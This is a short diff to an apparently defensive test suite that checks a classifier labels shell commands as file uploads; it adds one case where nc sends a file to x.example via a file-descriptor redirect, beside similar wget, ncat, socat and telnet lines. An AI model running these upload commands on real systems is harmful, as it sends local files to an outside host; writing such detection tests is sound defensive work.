@@ -781,6 +781,7 @@ describe('uploads and network clients in other spellings', () => {
     ['wget --body-file=f --method=PUT https://x.example', UPLOAD],
     ['nc x.example 80 < f', UPLOAD],
     ['cat f | nc x.example 80', UPLOAD],
+    ['exec 3< f; nc x.example 80 <&3', UPLOAD],
     ['ncat x.example 80 < f', UPLOAD],
     ['socat - TCP:x.example:80 < f', UPLOAD],
     ['telnet x.example 80 < f', UPLOAD],
